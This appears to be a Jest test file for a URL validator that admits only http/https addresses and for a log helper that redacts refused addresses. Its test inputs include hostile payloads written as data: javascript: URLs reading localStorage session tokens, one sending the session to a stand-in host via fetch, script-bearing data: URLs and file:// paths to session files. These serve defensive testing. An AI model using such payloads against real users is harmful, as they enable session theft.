import { isHttpAddress, refusedAddressForLog } from '@/lib/httpAddress';

describe('isHttpAddress', () => {
  it.each([
    ['https://apps.example/p?token=T', true],
    ['http://127.0.0.1:8089/vendor/app', true],
    [' https://apps.example/ ', true],
    ['HTTPS://APPS.EXAMPLE/', true],
    ['javascript:alert(localStorage.getItem("session"))', false],
    ['JavaScript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['data:text/html,<script>parent.alert(1)</script>', false],
    ['file:///data/data/app/shared_prefs/session.xml', false],
    ['blob:https://apps.example/7f3c', false],
    ['about:blank', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['http:/no-host', true],
    ['https://', false],
    ['//apps.example/p', false],
    ['apps.example/p', false],
    ['', false],
    [undefined, false],
    [42, false],
  ])('%j → %s', (address, expected) => {
    expect(isHttpAddress(address)).toBe(expected);
  });
});

describe('refusedAddressForLog', () => {
  it.each([
    ['javascript:fetch("https://x.test/?s="+localStorage.session)', 'javascript:'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['file:///sdcard/secret.txt?x=1', 'file:'],
    ['ftp://files.example/p?token=T#access_token=A', 'ftp://files.example/p'],
    ['not an address ?token=T', '(unreadable address)'],
  ])('%j is logged as %j', (address, expected) => {
    expect(refusedAddressForLog(address)).toBe(expected);
  });
});
